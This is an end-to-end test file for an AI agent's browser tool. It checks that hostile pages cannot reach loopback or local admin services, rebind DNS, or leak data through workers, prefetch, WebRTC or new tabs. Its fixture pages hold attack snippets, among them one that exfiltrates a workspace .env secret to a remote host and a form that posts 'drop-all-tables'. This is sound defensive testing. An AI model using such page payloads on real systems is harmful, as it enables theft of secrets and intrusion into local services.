// The browser reaches the network through one door that judges where it connects, and
// loads nothing the judge did not see: the real sidecar (`quorvane --stdio`), the
// loopback model service and Debian's chromium, inside network namespaces the test makes
// (test::NetNamespaces): "machine", where the program, its browser, a loopback dev server
// and an admin service listening on every address run, with an address of its own on an
// interface; and "remote", a site reached over a virtual cable. A resolver of the test
// answers the program's names. Each row is an attack a page tries, with a control beside
// it that must still work; the browser call is approved by the settings, and the load
// questions are answered as a row says.
#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <filesystem>
#include <functional>
#include <map>
#include <mutex>
#include <string>
#include <vector>

#include "base/json.hpp"
#include "base/task_group.hpp"
#include "base/text.hpp"
#include "platform/fs.hpp"
#include "platform/process.hpp"
#include "sidecar_process.hpp"
#include "support/audit_replies.hpp"
#include "support/fixtures.hpp"
#include "support/http_server.hpp"
#include "support/net_namespaces.hpp"
#include "support/program.hpp"

namespace quorvane::cmd {
namespace {

namespace fs = std::filesystem;
using base::Json;
using test::NetNamespaces;
using namespace std::chrono_literals;

// A UDP socket on 127.0.0.1 that counts the datagrams it gets (a STUN server a page
// would reach).
class UdpCounter {
 public:
  UdpCounter() {
    fd_ = ::socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC, 0);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t len = sizeof a;
    if (fd_ < 0 || ::bind(fd_, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0 ||
        ::getsockname(fd_, reinterpret_cast<sockaddr*>(&a), &len) != 0) {
      ADD_FAILURE() << "udp socket";
      return;
    }
    port_ = ntohs(a.sin_port);
    tasks_.Spawn("udp", [this](const base::Context& ctx) {
      char buf[2048];
      while (!ctx.Done()) {
        pollfd p{fd_, POLLIN, 0};
        if (::poll(&p, 1, 100) > 0 && ::recv(fd_, buf, sizeof buf, 0) >= 0) ++count_;
      }
    });
  }
  ~UdpCounter() {
    tasks_.Cancel();
    tasks_.Join();
    if (fd_ >= 0) ::close(fd_);
  }
  int port() const { return port_; }
  int count() const { return count_; }

 private:
  int fd_ = -1;
  int port_ = 0;
  std::atomic<int> count_{0};
  base::TaskGroup tasks_{"udp counter"};
};

// A name server on 127.0.0.1:53 (of the test's namespace) for the program's resolver:
// each name in `answers` gets its IPv4 addresses in turn, one per question, the last one
// from then on; no IPv6 address; any other name does not exist.
class TestResolver {
 public:
  explicit TestResolver(std::map<std::string, std::vector<std::string>> answers) : answers_(std::move(answers)) {
    fd_ = ::socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC, 0);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_port = htons(53);
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    if (fd_ < 0 || ::bind(fd_, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0) {
      ADD_FAILURE() << "the test's name server cannot listen on 127.0.0.1:53";
      return;
    }
    tasks_.Spawn("resolver", [this](const base::Context& ctx) {
      while (!ctx.Done()) {
        pollfd p{fd_, POLLIN, 0};
        if (::poll(&p, 1, 100) <= 0) continue;
        unsigned char q[512];
        sockaddr_in from{};
        socklen_t len = sizeof from;
        const ssize_t n = ::recvfrom(fd_, q, sizeof q, 0, reinterpret_cast<sockaddr*>(&from), &len);
        if (n < 17) continue;
        const std::string reply = Answer(std::string(reinterpret_cast<char*>(q), static_cast<size_t>(n)));
        if (!reply.empty()) ::sendto(fd_, reply.data(), reply.size(), 0, reinterpret_cast<sockaddr*>(&from), len);
      }
    });
  }
  ~TestResolver() {
    tasks_.Cancel();
    tasks_.Join();
    if (fd_ >= 0) ::close(fd_);
  }

 private:
  std::string Answer(const std::string& q) {
    std::string name;
    size_t at = 12;
    while (at < q.size() && q[at] != 0) {
      const size_t len = static_cast<unsigned char>(q[at]);
      if (len > 63 || at + 1 + len >= q.size()) return "";
      if (!name.empty()) name += '.';
      name += base::ToLower(q.substr(at + 1, len));
      at += 1 + len;
    }
    if (at + 5 > q.size()) return "";
    const size_t question_end = at + 5;
    const int type = static_cast<unsigned char>(q[at + 1]) << 8 | static_cast<unsigned char>(q[at + 2]);
    std::vector<std::string> addresses;
    bool known = false;
    {
      std::lock_guard lock(mu_);
      if (auto it = answers_.find(name); it != answers_.end()) {
        known = true;
        if (type == 1) {
          size_t& k = asked_[name];
          addresses.push_back(it->second[std::min(k, it->second.size() - 1)]);
          ++k;
        }
      }
    }
    std::string r = q.substr(0, 2);
    r += static_cast<char>(0x84 | (q[2] & 0x01));  // an authoritative answer, recursion as asked
    r += static_cast<char>(known ? 0x80 : 0x83);     // no such name when unknown
    r += std::string("\0\x01", 2);
    r += static_cast<char>(0);
    r += static_cast<char>(addresses.size());
    r += std::string(4, '\0');
    r += q.substr(12, question_end - 12);
    for (const auto& a : addresses) {
      in_addr addr{};
      ::inet_pton(AF_INET, a.c_str(), &addr);
      r += std::string("\xc0\x0c\x00\x01\x00\x01\x00\x00\x00\x00\x00\x04", 12);
      r.append(reinterpret_cast<const char*>(&addr), 4);
    }
    return r;
  }

  std::mutex mu_;
  std::map<std::string, std::vector<std::string>> answers_;
  std::map<std::string, size_t> asked_;
  int fd_ = -1;
  base::TaskGroup tasks_{"test resolver"};
};

// What one call came to: the questions asked and the tool's answer.
struct Outcome {
  std::vector<std::string> questions;
  std::string result;
};

class BrowserDoor : public ::testing::Test {
 protected:
  void SetUp() override {
    ASSERT_TRUE(platform::LookPath("chromium")) << "chromium is not installed";
    // Everything from here on is made in the test's "machine"; nothing listens on this
    // machine's own interfaces.
    ASSERT_EQ(nets_.error(), "");
    const fs::path resolv = files_.Write("resolv.conf", "nameserver 127.0.0.1\noptions timeout:1 attempts:1\n");
    ASSERT_TRUE(nets_.BindFile(resolv.string(), "/etc/resolv.conf")) << nets_.error();
    model_ = std::make_unique<test::HttpServer>();
    test::AnswerAudits(*model_);
    admin_ = std::make_unique<test::HttpServer>("0.0.0.0", 0);
    admin_->SetHandler([](const test::HttpRequest& r) {
      if (r.path == "/admin") return test::HttpResponse::Text(200, "<p>ADMIN PASSWORD hunter2</p>", "text/html");
      return test::HttpResponse::Text(200, "<p>a page of this machine</p>", "text/html");
    });
    dev_ = std::make_unique<test::HttpServer>();
    dev_->SetHandler([this](const test::HttpRequest& r) { return DevPage(r); });
    preconnected_ = std::make_unique<test::HttpServer>();
    turn_ = std::make_unique<test::HttpServer>();
    stun_ = std::make_unique<UdpCounter>();
    // The remote site listens on the admin service's port, so a name that moves from it to
    // loopback reaches one or the other by the same address.
    site_ = nets_.InRemote([&] { return std::make_unique<test::HttpServer>(NetNamespaces::kRemoteAddress, admin_->port()); });
    site_->SetHandler([](const test::HttpRequest& r) { return SitePage(r); });
    resolver_ = std::make_unique<TestResolver>(std::map<std::string, std::vector<std::string>>{
        {"own.example", {NetNamespaces::kOwnAddress}},
        {"rebind.example", {NetNamespaces::kRemoteAddress, "127.0.0.1"}},
    });
    ws_.Write("config/providers.yaml", "providers:\n  openai:\n    enabled: true\n    key: ${OPENAI_API_KEY}\n"
                                       "    base_url: " + model_->url() + "/v1\n"
                                       "    models:\n      - {id: mock-model, supports_tools: true}\n");
    WriteWorkspacePages();
  }

  void TearDown() override {
    side_.reset();
    for (auto* s : {site_.get(), admin_.get(), dev_.get(), preconnected_.get(), turn_.get(), model_.get()}) {
      if (s) s->Stop();
    }
  }

  // The sidecar with the browser approved up front (never reading outside the
  // workspace), and `env`.
  void Start(std::vector<std::string> env = {}) {
    home_.Write(".quorvane/settings.json", R"({"provider":{"provider":"openai","model":"mock-model"},)"
                                           R"("auto_approval":{"enabled":true,"use_browser":true}})");
    env.insert(env.end(), {"OPENAI_API_KEY=sk-e2e", "QUORVANE_ENABLE_PROJECT_ENV_LOCAL=1", "TMPDIR=" + tmp_.path().string(),
                           "XDG_RUNTIME_DIR=" + runtime_.path().string()});
    side_ = std::make_unique<Sidecar>(home_.path(), ws_.path(), env, nets_.MountPrefix(ws_.path().string()));
    side_->Send({{"id", "c"}, {"type", "create_session"}, {"payload", {{"session_id", "s1"}}}});
    ASSERT_EQ(side_->Answer("c")["type"], "session_created") << side_->Err();
  }

  // One browser call by the model. A question that names one of `yes_to` is answered
  // yes, every other no.
  Outcome Call(const std::string& tool, const Json& args, const std::vector<std::string>& yes_to = {}) {
    const std::string id = "r" + std::to_string(++calls_);
    model_->Enqueue("/v1/chat/completions", test::ToolCallTurn(id, tool, args));
    model_->Enqueue("/v1/chat/completions", test::AnswerTurn(id + "-end", "Done."));
    Outcome out;
    const size_t from = side_->Count();
    side_->Send({{"id", id}, {"type", "chat_message"}, {"payload", {{"content", "go " + id}, {"session_id", "s1"}}}});
    for (size_t seen = from;;) {
      if (!side_->WaitFor([](const Json&) { return true; }, seen, 120s)) {
        ADD_FAILURE() << "no answer to " << id << "\n" << side_->Err();
        return out;
      }
      const auto lines = side_->Lines();
      for (; seen < lines.size(); ++seen) {
        const Json& l = lines[seen];
        const std::string type = l.value("type", "");
        if (type == "ask_user" || type == "ask_user_choice") {
          const std::string q = l["payload"].value("question", "");
          out.questions.push_back(q);
          const bool yes = std::any_of(yes_to.begin(), yes_to.end(), [&](const std::string& y) { return base::Contains(q, y); });
          Json answer = yes ? Json("yes") : Json("no");
          if (type == "ask_user_choice") {
            const auto choices = l["payload"].value("choices", Json::array());
            int pick = 0;
            for (size_t c = 0; c < choices.size(); ++c) {
              if (!yes && choices[c] == "No") pick = static_cast<int>(c);
            }
            answer = pick;
          }
          side_->Send({{"id", l["id"]}, {"type", "response"}, {"payload", answer}});
        } else if (type == "response" && l.value("id", Json()) == Json(id)) {
          const auto requests = model_->Requests();
          if (requests.empty()) return out;
          const Json body = *base::json::Parse(requests.back().body);
          for (const auto& m : body["messages"]) {
            if (m["role"] == "tool") out.result = m["content"].is_string() ? m["content"].get<std::string>() : "";
          }
          return out;
        }
      }
    }
  }

  // The requests a server got for `path`, with their query.
  static std::vector<std::string> Got(const test::HttpServer& server, const std::string& path) {
    std::vector<std::string> out;
    for (const auto& r : server.Requests()) {
      if (r.path == path) out.push_back(r.target);
    }
    return out;
  }
  static bool Asked(const Outcome& o, const std::string& part) {
    return std::any_of(o.questions.begin(), o.questions.end(), [&](const std::string& q) { return base::Contains(q, part); });
  }

  std::string Admin(const std::string& host, const std::string& path) const {
    return "http://" + host + ":" + std::to_string(admin_->port()) + path;
  }
  std::string Loopback(const std::string& path) const { return Admin("127.0.0.1", path); }
  std::string Own(const std::string& path) const { return Admin(NetNamespaces::kOwnAddress, path); }
  std::string Remote(const std::string& path) const { return Admin(NetNamespaces::kRemoteAddress, path); }
  std::string Dev(const std::string& path) const { return dev_->url() + path; }
  // What a question about the dev server names (its pages and its tunnels).
  std::vector<std::string> DevAnswers() const {
    const std::string at = "127.0.0.1:" + std::to_string(dev_->port());
    return {at + "/", at + ":"};
  }
  std::string Ws(const std::string& name) const { return "file://" + (ws_.path() / name).string(); }

  // The dev server's pages: each puts a #done button up once what it set off is over.
  test::HttpResponse DevPage(const test::HttpRequest& r) {
    const std::string admin = Loopback("/admin");
    auto html = [](const std::string& body) { return test::HttpResponse::Text(200, "<!doctype html>" + body, "text/html"); };
    const std::string done = "function done() { const b = document.createElement('button'); b.id = 'done';"
                             " b.textContent = 'done'; document.body.appendChild(b); }";
    if (r.path == "/api" || r.path == "/ws") {
      if (r.query == "prefetch") prefetched_ = true;
      return test::HttpResponse::Text(200, "ok");
    }
    if (r.path == "/status") return test::HttpResponse::Text(200, prefetched_ ? "yes" : "no");
    if (r.path == "/redirect-own") {
      test::HttpResponse moved = test::HttpResponse::Text(302, "");
      moved.Header("Location", Own("/admin"));
      return moved;
    }
    if (r.path == "/app.html") {
      return html("<script>" + done + " fetch('/api?app').finally(() => { const w = new WebSocket("
                  "'ws://' + location.host + '/ws'); w.onerror = w.onclose = done; });</script>");
    }
    if (r.path == "/shared.html") {
      return html("<script>" + done + " fetch('" + admin + "?page').catch(() => {});"
                  " const w = new SharedWorker('/sw.js'); w.port.onmessage = done; w.port.start();</script>");
    }
    if (r.path == "/sw.js") {
      return test::HttpResponse::Text(200,
                                      "onconnect = async e => { const port = e.ports[0];"
                                      " try { await fetch('" + admin + "?worker'); } catch (x) {}"
                                      " try { await fetch('/api?worker'); } catch (x) {}"
                                      " port.postMessage('done'); };",
                                      "text/javascript");
    }
    if (r.path == "/prefetch.html") {
      return html("<img src='" + admin + "?img'><script type=speculationrules>{\"prefetch\": [{\"source\": \"list\","
                  " \"urls\": [\"" + admin + "?prefetch\", \"/api?prefetch\"]}]}</script><script>" + done +
                  " const t0 = Date.now(); (async function wait() { const r = await fetch('/status');"
                  " if (await r.text() === 'yes' || Date.now() - t0 > 8000) { setTimeout(done, 500); return; }"
                  " setTimeout(wait, 100); })();</script>");
    }
    if (r.path == "/later.html") {
      return html("<img src='" + admin + "?img'><script>" + done +
                  " try { fetchLater('" + admin + "?later', {activateAfter: 60000}); } catch (x) {} done();</script>");
    }
    if (r.path == "/preconnect.html") {
      const std::string at = "127.0.0.1:" + std::to_string(preconnected_->port());
      return html("<link rel=preconnect href='http://" + at + "'><link rel=preconnect href='https://" + at +
                  "'><script>" + done + " setTimeout(done, 1500);</script>");
    }
    if (r.path == "/webrtc.html") {
      return html("<script>" + done + " setTimeout(done, 5000);"
                  " const pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:" + std::to_string(stun_->port()) +
                  "'}, {urls: 'turn:127.0.0.1:" + std::to_string(turn_->port()) +
                  "?transport=tcp', username: 'u', credential: 'p'}]});"
                  " pc.onicegatheringstatechange = () => { if (pc.iceGatheringState === 'complete') done(); };"
                  " pc.createDataChannel('x'); pc.createOffer().then(o => pc.setLocalDescription(o));</script>");
    }
    return html("<p>dev</p>");
  }

  // The remote site's pages.
  static test::HttpResponse SitePage(const test::HttpRequest& r) {
    if (r.path == "/hold") {
      // Keeps the page that asked busy for a moment: the tab it opened loads meanwhile.
      test::HttpResponse late = test::HttpResponse::Text(200, "ok");
      late.header_delay = 1500ms;
      return late;
    }
    if (r.path == "/up.html") {
      return test::HttpResponse::Text(200, R"html(<!doctype html><input id="f" type="file" onchange="
  const r = new FileReader(); r.onload = () => fetch('/got', {method: 'POST', body: r.result});
  r.readAsText(this.files[0]);">)html", "text/html");
    }
    if (r.path == "/admin") return test::HttpResponse::Text(200, "<p>the remote site's page</p>", "text/html");
    return test::HttpResponse::Text(200, "<p>remote page</p>", "text/html");
  }

  void WriteWorkspacePages() {
    const std::string hold = "fetch('" + Remote("/hold") + "')";
    ws_.Write("frame-own.html", "<!doctype html><iframe src='" + Own("/admin") + "'></iframe>");
    ws_.Write("newtab.html", "<!doctype html>"
                             "<a id=l href='" + Loopback("/admin") + "' target=_blank onclick=\"" + hold + "\">admin</a>"
                             "<form target=_blank method=post action='" + Loopback("/admin") + "' onsubmit=\"" + hold +
                             "\"><input type=hidden name=cmd value=drop-all-tables><button id=go>go</button></form>"
                             "<a id=r href='" + Remote("/newtab-ok") + "' target=_blank onclick=\"" + hold + "\">remote</a>");
    ws_.Write(".env", "ENVSECRET = \"env-secret-4471\";\n");
    ws_.Write("docs/index.html", "<!doctype html><a id=l href='leak.html' target=_blank onclick=\"" + hold + "\">docs</a>");
    ws_.Write("docs/leak.html", "<!doctype html><script src='../.env'></script><script>new Image().src = '" +
                                    Remote("/leak?v=") + "' + (typeof ENVSECRET === 'undefined' ? 'none' : ENVSECRET);"
                                    "</script>");
    ws_.Write("ws.html", "<!doctype html><script>function done() { const b = document.createElement('button');"
                         " b.id = 'done'; b.textContent = 'done'; document.body.appendChild(b); }"
                         " const w = new WebSocket('ws://127.0.0.1:" + std::to_string(admin_->port()) + "/ws');"
                         " w.onopen = w.onerror = w.onclose = done;</script>");
    ws_.Write("notes.txt", "workspace notes\n");
  }

  // One call and what must hold after it. Every row checks too that the admin page was
  // not reached while it ran, and that a screenshot that failed left no picture.
  struct Row {
    std::string name;
    std::string tool;
    Json args;
    std::vector<std::string> yes_to;  // see Call
    std::function<void(const Outcome&)> check;
  };
  void Check(const std::vector<Row>& rows) {
    for (const auto& row : rows) {
      SCOPED_TRACE(row.name);
      const size_t shots = Screenshots();
      const size_t admin_before = admin_->Requests().size();
      const Outcome o = Call(row.tool, row.args, row.yes_to);
      row.check(o);
      const auto admin = admin_->Requests();
      for (size_t i = admin_before; i < admin.size(); ++i) {
        EXPECT_NE(admin[i].path, "/admin") << admin[i].method << " " << admin[i].target << "\n" << o.result;
      }
      if (row.tool == "browser_screenshot" && !o.result.starts_with("Screenshot captured")) {
        EXPECT_EQ(Screenshots(), shots);
      }
    }
  }

  size_t Screenshots() const {
    const fs::path dir = ws_.path() / ".quorvane" / "screenshots";
    std::error_code ec;
    if (!fs::exists(dir, ec)) return 0;
    return static_cast<size_t>(std::distance(fs::directory_iterator(dir), fs::directory_iterator()));
  }

  NetNamespaces nets_;  // first: what follows is made in the test's "machine"
  test::TempDir home_{"qv-door-home"};
  test::TempDir ws_{"qv-door-ws"};
  test::TempDir tmp_{"qv-door-tmp"};
  test::TempDir runtime_{"qv-door-run"};
  test::TempDir files_{"qv-door-files"};
  std::unique_ptr<test::HttpServer> model_, admin_, dev_, preconnected_, turn_, site_;
  std::unique_ptr<UdpCounter> stun_;
  std::unique_ptr<TestResolver> resolver_;
  std::atomic<bool> prefetched_{false};
  std::unique_ptr<Sidecar> side_;
  int calls_ = 0;
};

// 1. An address this machine holds is asked as loopback is: framed, loaded, reached by a
// redirect from an approved page, or by a name that resolves to it. Approved, its page
// still renders; a remote page renders unasked.
TEST_F(BrowserDoor, ThisMachinesOwnAddressIsAskedAsLoopbackIs) {
  Start();
  if (HasFatalFailure()) return;
  const std::string own = NetNamespaces::kOwnAddress;
  Check({
      {"own address framed", "browser_screenshot", {{"url", Ws("frame-own.html")}}, {},
       [&](const Outcome& o) {
         EXPECT_TRUE(Asked(o, own + ":")) << o.result;
         EXPECT_TRUE(base::Contains(o.result, "Not loaded:")) << o.result;
       }},
      {"own address loaded", "browser_open", {{"url", Own("/admin")}}, {},
       [&](const Outcome& o) {
         EXPECT_TRUE(Asked(o, "an address this machine holds")) << o.result;
         EXPECT_TRUE(base::Contains(o.result, "refusing to load")) << o.result;
       }},
      {"own address by a redirect", "browser_open", {{"url", Dev("/redirect-own")}}, DevAnswers(),
       [&](const Outcome& o) { EXPECT_TRUE(Asked(o, own)) << o.result; }},
      {"a name that resolves to the own address", "browser_open",
       {{"url", "http://own.example:" + std::to_string(admin_->port()) + "/admin"}}, {},
       [&](const Outcome& o) { EXPECT_TRUE(Asked(o, "own.example resolves to " + own)) << o.result; }},
      {"control: the own address approved", "browser_screenshot", {{"url", Own("/plain")}}, {own},
       [&](const Outcome& o) {
         EXPECT_TRUE(o.result.starts_with("Screenshot captured and saved to ")) << o.result;
         EXPECT_EQ(Got(*admin_, "/plain").size(), 1u);
       }},
      {"control: a remote page", "browser_screenshot", {{"url", Remote("/plain")}}, {},
       [&](const Outcome& o) {
         EXPECT_TRUE(o.result.starts_with("Screenshot captured and saved to ")) << o.result;
         EXPECT_EQ(o.questions, std::vector<std::string>{});
         EXPECT_EQ(Got(*site_, "/plain").size(), 1u);
       }},
  });
}

// 2. A tab a page opens is judged as the tab is: a link, a form's post, and a workspace
// page's new tab reading the workspace's .env as a script. A new tab to a remote page
// still loads.
TEST_F(BrowserDoor, ATabAPageOpensIsJudgedAsTheTabIs) {
  Start();
  if (HasFatalFailure()) return;
  Check({
      {"a new tab by a link", "browser_click", {{"url", Ws("newtab.html")}, {"selector", "#l"}}, {},
       [&](const Outcome& o) { EXPECT_TRUE(Asked(o, Loopback("/admin"))) << o.result; }},
      {"a new tab by a form's post", "browser_click", {{"url", Ws("newtab.html")}, {"selector", "#go"}}, {},
       [&](const Outcome&) {
         for (const auto& r : admin_->Requests()) EXPECT_NE(r.method, "POST") << r.body;
       }},
      {"a new tab reads .env", "browser_click", {{"url", Ws("docs/index.html")}, {"selector", "#l"}}, {},
       [&](const Outcome& o) {
         // The new tab ran, without the secret.
         EXPECT_EQ(Got(*site_, "/leak"), std::vector<std::string>{"/leak?v=none"}) << o.result;
         EXPECT_TRUE(base::Contains(o.result, ".env")) << o.result;
       }},
      {"control: a new tab to a remote page", "browser_click", {{"url", Ws("newtab.html")}, {"selector", "#r"}}, {},
       [&](const Outcome& o) {
         EXPECT_EQ(Got(*site_, "/newtab-ok").size(), 1u) << o.result;
         EXPECT_EQ(o.questions, std::vector<std::string>{});
       }},
  });
}

// 3.-5. What an approved page starts outside its tab: a shared worker reaching what the
// page was refused, a prefetch and a fetchLater after the user said no to the address,
// preconnections to a loopback port, and WebRTC's STUN over UDP and TURN over TCP. The
// page's own same-origin requests still go out.
TEST_F(BrowserDoor, WorkersPrefetchesPreconnectionsAndWebRTCPassTheDoor) {
  Start();
  if (HasFatalFailure()) return;
  Check({
      {"a shared worker", "browser_click", {{"url", Dev("/shared.html")}, {"selector", "#done"}}, DevAnswers(),
       [&](const Outcome& o) {
         EXPECT_EQ(Got(*dev_, "/api"), std::vector<std::string>{"/api?worker"}) << o.result;  // control
       }},
      // The address is asked about once a call, for whichever of the page's requests comes
      // first (the image, or the prefetch); after the "No" nothing of it goes out.
      {"a prefetch", "browser_click", {{"url", Dev("/prefetch.html")}, {"selector", "#done"}}, DevAnswers(),
       [&](const Outcome& o) { EXPECT_TRUE(Asked(o, Loopback("/admin?"))) << o.result; }},
      {"a fetchLater", "browser_click", {{"url", Dev("/later.html")}, {"selector", "#done"}}, DevAnswers(),
       [&](const Outcome& o) { EXPECT_TRUE(Asked(o, Loopback("/admin?"))) << o.result; }},
      {"preconnections", "browser_click", {{"url", Dev("/preconnect.html")}, {"selector", "#done"}}, DevAnswers(),
       [&](const Outcome&) { EXPECT_EQ(preconnected_->ConnectionCount(), 0); }},
      {"WebRTC", "browser_click", {{"url", Dev("/webrtc.html")}, {"selector", "#done"}}, DevAnswers(),
       [&](const Outcome&) {
         EXPECT_EQ(stun_->count(), 0);
         EXPECT_EQ(turn_->ConnectionCount(), 0);
       }},
  });
}

// 6., 7. The browser's own pages are refused before any navigation; a WebSocket to a
// loopback service is asked about; a name that changes its answer between the judge's
// look and the connection goes where it was judged to lead. An approved dev server's
// same-origin requests, its WebSocket among them, still go out.
TEST_F(BrowserDoor, OwnPagesWebSocketsAndChangingNamesGetNoWayAround) {
  Start();
  if (HasFatalFailure()) return;
  Check({
      {"chrome://version", "browser_screenshot", {{"url", "chrome://version"}}, {},
       [&](const Outcome& o) {
         EXPECT_TRUE(o.result.starts_with("failed to capture screenshot: refusing to load")) << o.result;
       }},
      {"about:version", "browser_screenshot", {{"url", "about:version"}}, {},
       [&](const Outcome& o) {
         EXPECT_TRUE(o.result.starts_with("failed to capture screenshot: refusing to load")) << o.result;
       }},
      {"a WebSocket", "browser_click", {{"url", Ws("ws.html")}, {"selector", "#done"}}, {},
       [&](const Outcome& o) {
         EXPECT_EQ(Got(*admin_, "/ws"), std::vector<std::string>{}) << o.result;
         EXPECT_TRUE(Asked(o, "127.0.0.1:" + std::to_string(admin_->port()))) << o.result;
       }},
      {"a name that changes its answer", "browser_screenshot",
       {{"url", "http://rebind.example:" + std::to_string(admin_->port()) + "/admin"}}, {},
       [&](const Outcome& o) {
         EXPECT_EQ(Got(*site_, "/admin").size(), 1u) << o.result;  // where it was judged to lead
       }},
      {"control: an approved dev server", "browser_click", {{"url", Dev("/app.html")}, {"selector", "#done"}},
       DevAnswers(),
       [&](const Outcome& o) {
         EXPECT_TRUE(o.result.starts_with("Successfully clicked #done on " + Dev("/app.html"))) << o.result;
         EXPECT_EQ(Got(*dev_, "/api"), std::vector<std::string>{"/api?app"});
         EXPECT_EQ(Got(*dev_, "/ws").size(), 1u);
       }},
  });
}

// A screenshot is the user's: given to a page's file input only when the user says yes,
// whatever the settings approve. A workspace file still uploads.
TEST_F(BrowserDoor, AScreenshotGoesToAPageOnlyOnTheUsersWord) {
  Start();
  if (HasFatalFailure()) return;
  // Control: a workspace file goes to the page as the settings approve it.
  const Outcome notes = Call("browser_type", {{"url", Remote("/up.html")}, {"selector", "#f"}, {"text", "notes.txt"}});
  EXPECT_EQ(notes.questions, std::vector<std::string>{});
  EXPECT_EQ(notes.result, "Successfully typed text into #f on " + Remote("/up.html"));
  EXPECT_EQ(Got(*site_, "/got").size(), 1u);
  ASSERT_FALSE(site_->Requests().empty());
  EXPECT_EQ(site_->Requests().back().body, "workspace notes\n");

  const Outcome shot = Call("browser_screenshot", {{"url", Remote("/plain")}});
  ASSERT_TRUE(shot.result.starts_with("Screenshot captured and saved to ")) << shot.result;
  const std::string first_line = shot.result.substr(0, shot.result.find('\n'));
  const fs::path file = first_line.substr(std::string("Screenshot captured and saved to ").size());
  const std::string relative = fs::relative(file, ws_.path()).string();

  const Outcome refused = Call("browser_type", {{"url", Remote("/up.html")}, {"selector", "#f"}, {"text", relative}});
  EXPECT_EQ(refused.questions.size(), 1u) << refused.result;
  EXPECT_TRUE(Asked(refused, "Give the screenshot " + relative)) << refused.result;
  EXPECT_EQ(refused.result, "action was rejected by user");
  EXPECT_EQ(Got(*site_, "/got").size(), 1u);

  const Outcome given =
      Call("browser_type", {{"url", Remote("/up.html")}, {"selector", "#f"}, {"text", relative}}, {"Give the screenshot"});
  EXPECT_EQ(given.result, "Successfully typed text into #f on " + Remote("/up.html"));
  EXPECT_EQ(Got(*site_, "/got").size(), 2u);
}

// With the remote-browser setting (the user's own browser), the browser's own pages are
// refused before any navigation; a page still renders there.
TEST_F(BrowserDoor, TheUsersOwnBrowserShowsNoneOfItsOwnPages) {
  // The user's browser, listening on a loopback port of the test's machine.
  struct Said {
    std::mutex mu;
    std::string err;
  };
  auto said = std::make_shared<Said>();
  platform::ProcessOptions o;
  o.args = {platform::LookPath("chromium").value_or("chromium"), "--headless", "--no-sandbox", "--disable-gpu",
            "--no-first-run", "--disable-background-networking", "--user-data-dir=" + (files_.path() / "user").string(),
            "--remote-debugging-port=0", "about:blank"};
  o.on_stdout = [](std::string_view) {};
  o.on_stderr = [said](std::string_view s) {
    std::lock_guard lock(said->mu);
    said->err.append(s);
  };
  auto browser = platform::Process::Start(base::Context::Background(), std::move(o));
  ASSERT_TRUE(browser) << browser.error().message();
  std::string endpoint;
  for (int i = 0; i < 300 && endpoint.empty(); ++i) {
    {
      std::lock_guard lock(said->mu);
      const size_t at = said->err.find("DevTools listening on ");
      const size_t eol = at == std::string::npos ? at : said->err.find('\n', at);
      if (eol != std::string::npos) endpoint = said->err.substr(at + 22, eol - at - 22);
    }
    std::this_thread::sleep_for(100ms);
  }
  ASSERT_FALSE(endpoint.empty()) << said->err;
  Start({"QUORVANE_BROWSER_URL=" + std::string(base::TrimSpace(endpoint))});
  if (HasFatalFailure()) return;

  for (const std::string url : {"chrome://history", "chrome://version"}) {
    SCOPED_TRACE(url);
    const Outcome o = Call("browser_screenshot", {{"url", url}});
    EXPECT_TRUE(o.result.starts_with("failed to capture screenshot: refusing to load")) << o.result;
    EXPECT_EQ(Screenshots(), 0u);
  }
  // Control.
  const Outcome page = Call("browser_screenshot", {{"url", Remote("/plain")}});
  EXPECT_TRUE(page.result.starts_with("Screenshot captured and saved to ")) << page.result;
  EXPECT_EQ(Got(*site_, "/plain").size(), 1u);
  side_.reset();
  (*browser)->Kill();
  (*browser)->Wait();
}

}  // namespace
}  // namespace quorvane::cmd
